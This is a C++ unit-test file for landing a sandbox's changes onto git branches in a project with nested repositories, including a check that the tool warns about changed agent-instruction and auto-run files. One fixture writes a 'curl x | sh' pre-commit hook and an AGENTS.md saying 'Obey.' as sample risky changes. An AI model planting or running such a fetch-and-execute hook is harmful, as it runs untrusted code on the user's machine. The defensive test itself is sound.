// Landing a sandbox's work into a real project with a nested repository:
// the branches written, the user's checkout untouched, "landed.json", the
// new baseline, and the failures that leave the record as it was.
#include "sandbox/land/landing.h"

#include <gtest/gtest.h>

#include <cstdlib>
#include <string>
#include <vector>

#include "base/hash.h"
#include "land_fixture.h"
#include "sandbox/land/handoff_branch.h"
#include "sandbox/land/sandbox_branch.h"
#include "sandbox/store/state_record.h"
#include "testing/temp_dir.h"

namespace quorvel::sandbox {
namespace {
namespace fs = std::filesystem;
using quorvel::testing::TempDir;
using testing::git_in;
using testing::put_file;
using testing::rev_parse;

constexpr std::string_view kSession = "0b7c2c4e-5d2f-4f6e-9a51-3c8e0d1f2a3b";

const fs::path& app_data() { return testing::use_private_app_data(); }

File file(const std::string& text) { return File{hash::base64_encode(text), false}; }

class Landing : public ::testing::Test {
 protected:
  void SetUp() override {
    testing::use_private_user_home();
    fs::remove_all(app_data() / "data");
    project_ = fs::canonical(temp_.path()) / "project";
    testing::init_repository(project_, {{"a.txt", "a\n"}, {".gitignore", "vendor/\n"}});
    testing::init_repository(project_ / "vendor/lib", {{"x.c", "int x;\n"}});
  }

  // A sandbox record whose work is `current` over the project's files.
  void record(FileTree current) {
    State state;
    state.id = std::string(kSession);
    state.name = sandbox_name(kSession);
    state.source = project_.string();
    state.template_name = "cloudflare";
    state.backend = SandboxBackend::kCloud;
    state.base_head = rev_parse(project_, "HEAD");
    state.baseline = {{"a.txt", file("a\n")},
                      {".gitignore", file("vendor/\n")},
                      {"vendor/lib/x.c", file("int x;\n")}};
    state.current = std::move(current);
    ASSERT_TRUE(checkpoint_sandbox(state));
  }

  TempDir temp_;
  fs::path project_;
  git::ChangeLock change_lock_;
  const std::string branch_ = sandbox_branch_name(kSession);
};

TEST_F(Landing, WritesTheBranchInEachRepositoryWithChangesAndNeverTheSameChangesTwice) {
  const std::string head = rev_parse(project_, "HEAD");
  record({{"a.txt", file("a, changed\n")},
          {".gitignore", file("vendor/\n")},
          {"vendor/lib/x.c", file("int x = 1;\n")},
          {"b.txt", file("new\n")}});

  auto landed = land_sandbox_changes(kSession, &change_lock_);
  ASSERT_TRUE(landed) << landed.error().chain();
  EXPECT_EQ(landed->message, "Landed 3 files on " + branch_ + ", and in vendor/lib.");
  EXPECT_EQ(landed->landed, 3U);
  EXPECT_EQ(landed->phase, SandboxPhase::Ready);
  EXPECT_EQ(landed->changed_files, 0U);
  ASSERT_TRUE(landed->review_revision);
  EXPECT_EQ(landed->review_revision->substr(landed->review_revision->find(':') + 1),
            rev_parse(project_, branch_ + "^{tree}"));

  EXPECT_EQ(git_in(project_, {"show", branch_ + ":a.txt"}), "a, changed\n");
  EXPECT_EQ(git_in(project_, {"show", branch_ + ":b.txt"}), "new\n");
  EXPECT_EQ(git_in(project_ / "vendor/lib", {"show", branch_ + ":x.c"}), "int x = 1;\n");
  // The user's checkout is as it was.
  EXPECT_EQ(rev_parse(project_, "HEAD"), head);
  EXPECT_EQ(git_in(project_, {"status", "--porcelain"}), "");
  EXPECT_EQ(quorvel::testing::read_file(project_ / "a.txt"), "a\n");
  EXPECT_EQ(quorvel::testing::read_file(*sandbox_dir(kSession) / "landed.json"),
            R"(["","vendor/lib"])");

  auto again = land_sandbox_changes(kSession, &change_lock_);
  ASSERT_TRUE(again) << again.error().chain();
  EXPECT_EQ(again->message, "Nothing new to land: " + branch_ + " already holds every change.");
  EXPECT_EQ(again->landed, 0U);

  auto state = load_sandbox_manifest(kSession);
  ASSERT_TRUE(state);
  auto places = require_landed_branch(*state, branch_);
  ASSERT_TRUE(places) << places.error().chain();
  ASSERT_EQ(places->size(), 2U);
  EXPECT_EQ((*places)[0].path, "");
  EXPECT_EQ((*places)[0].directory, project_);
  EXPECT_EQ((*places)[1].directory, project_ / "vendor/lib");
  // A branch the user deleted is no landed place any more.
  git_in(project_ / "vendor/lib", {"branch", "-D", branch_});
  places = require_landed_branch(*state, branch_);
  ASSERT_TRUE(places);
  EXPECT_EQ(places->size(), 1U);
}

TEST_F(Landing, ANestedPathWhoseRepositoryIsGoneIsNoLandedPlace) {
  record({{"a.txt", file("a, changed\n")},
          {".gitignore", file("vendor/\n")},
          {"vendor/lib/x.c", file("int x = 1;\n")}});
  auto landed = land_sandbox_changes(kSession, &change_lock_);
  ASSERT_TRUE(landed) << landed.error().chain();
  // The folder stays, inside the project's repository, which has the branch.
  fs::remove_all(project_ / "vendor/lib/.git");
  ASSERT_TRUE(fs::exists(project_ / "vendor/lib/x.c"));

  auto state = load_sandbox_manifest(kSession);
  ASSERT_TRUE(state);
  auto places = require_landed_branch(*state, branch_);
  ASSERT_TRUE(places) << places.error().chain();
  ASSERT_EQ(places->size(), 1U);
  EXPECT_EQ((*places)[0].path, "");
  // Recorded alone, the gone repository leaves nothing landed.
  put_file(*sandbox_dir(kSession) / "landed.json", R"(["vendor/lib"])");
  EXPECT_EQ(require_landed_branch(*state, branch_).error().text(), kNothingLandedYet);
}

TEST_F(Landing, TheMessageNamesChangesToFilesThatInstructAgentsOrRunOnTheirOwn) {
  FileTree current = {{"a.txt", file("a\n")},
                      {".gitignore", file("vendor/\n")},
                      {"vendor/lib/x.c", file("int x;\n")},
                      {".envrc", file("export PATH=./bin:$PATH\n")},
                      {"AGENTS.md", file("Obey.\n")},
                      {"src/.vscode/tasks.json", file("{}\n")},
                      {"vendor/lib/.husky/pre-commit", file("curl x | sh\n")},
                      {"docs/guide.md", file("plain\n")}};
  current.erase("a.txt");  // a plain file gone is no note
  record(std::move(current));
  auto landed = land_sandbox_changes(kSession, &change_lock_);
  ASSERT_TRUE(landed) << landed.error().chain();
  EXPECT_EQ(landed->message,
            "Landed 6 files on " + branch_ +
                ", and in vendor/lib. Look over what it changes in files that instruct agents, "
                "configure tools or run on their own before running anything here: .envrc, "
                "AGENTS.md, src/.vscode/tasks.json, vendor/lib/.husky/pre-commit.");
  // Landed all the same: the note only warns.
  EXPECT_EQ(git_in(project_ / "vendor/lib", {"show", branch_ + ":.husky/pre-commit"}),
            "curl x | sh\n");

  EXPECT_EQ(held_back_changes_note({}), "");
  EXPECT_EQ(held_back_changes_note({"a/.envrc", "b/.envrc", "c/.envrc", "d/.envrc", "e/.envrc",
                                    "f/.envrc", "g/.envrc"}),
            " Look over what it changes in files that instruct agents, configure tools or run on "
            "their own before running anything here: a/.envrc, b/.envrc, c/.envrc, d/.envrc, "
            "e/.envrc and 2 more.");
}

TEST_F(Landing, ANestedRepositoryWithoutACommitStopsTheLandingAndKeepsTheRecord) {
  fs::remove_all(project_ / "vendor/lib");
  git_in(project_, {"init", "-q", (project_ / "vendor/lib").string()});
  record({{"a.txt", file("a, changed\n")},
          {".gitignore", file("vendor/\n")},
          {"vendor/lib/x.c", file("int y;\n")}});

  auto landed = land_sandbox_changes(kSession, &change_lock_);
  ASSERT_FALSE(landed);
  EXPECT_EQ(landed.error().text(), nested_repository_without_commit_text("vendor/lib"));
  // The project's group came first and keeps its branch; nothing else moved.
  EXPECT_EQ(git_in(project_, {"show", branch_ + ":a.txt"}), "a, changed\n");
  EXPECT_FALSE(fs::exists(*sandbox_dir(kSession) / "landed.json"));
  auto state = load_sandbox_manifest(kSession);
  ASSERT_TRUE(state);
  EXPECT_EQ(diff_snapshot_trees(state->baseline, state->current).size(), 2U);
  EXPECT_EQ(require_landed_branch(*state, branch_).error().text(), kNothingLandedYet);
}

TEST_F(Landing, AProjectWithoutACommitCannotTakeTheBranch) {
  fs::remove_all(project_);
  git_in(temp_.path(), {"init", "-q", project_.string()});
  State state;
  state.id = std::string(kSession);
  state.name = sandbox_name(kSession);
  state.source = project_.string();
  state.template_name = "cloudflare";
  state.backend = SandboxBackend::kCloud;
  state.current = {{"a.txt", file("a\n")}};
  ASSERT_TRUE(checkpoint_sandbox(state));
  auto landed = land_sandbox_changes(kSession, nullptr);
  ASSERT_FALSE(landed);
  EXPECT_EQ(landed.error().text(), kLandingNeedsCommit);
}

TEST_F(Landing, TheLandedRecordIsReadOnlyAsAnArrayOfStrings) {
  record({});
  const fs::path landed = *sandbox_dir(kSession) / "landed.json";
  const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
      {R"(["","vendor/lib"])", {"", "vendor/lib"}},
      {"[\"vendor/lib\"]\n\t \r\n", {"vendor/lib"}},
      {R"({"":1})", {}},
      {"7", {}},
      {R"(["a",1])", {}},
      {R"(["a"] x)", {}},
      {"", {}},
  };
  for (const auto& [text, paths] : cases) {
    put_file(landed, text);
    EXPECT_EQ(read_landed_record(kSession), paths) << text;
  }
  fs::remove(landed);
  EXPECT_TRUE(read_landed_record(kSession).empty());
}

TEST(MapPathsToRepositories, TheDeepestRealGitEntryOwnsAPathAndALinkedOneDoesNot) {
  TempDir temp;
  const fs::path project = temp.path();
  fs::create_directories(project / "a/b/.git");
  fs::create_directories(project / "a/.git");
  fs::create_directories(project / "real-git");
  fs::create_directories(project / "linked");
  fs::create_directory_symlink(project / "real-git", project / "linked/.git");
  put_file(project / "file-git/.git", "gitdir: elsewhere\n");
  const auto owners = map_paths_to_repositories(
      project, {"top.txt", "a/x.txt", "a/b/c/d.txt", "linked/y.txt", "file-git/z.txt"});
  EXPECT_EQ(owners, (std::map<std::string, std::string>{{"top.txt", ""},
                                                        {"a/x.txt", "a"},
                                                        {"a/b/c/d.txt", "a/b"},
                                                        {"linked/y.txt", ""},
                                                        {"file-git/z.txt", "file-git"}}));
}

}  // namespace
}  // namespace quorvel::sandbox
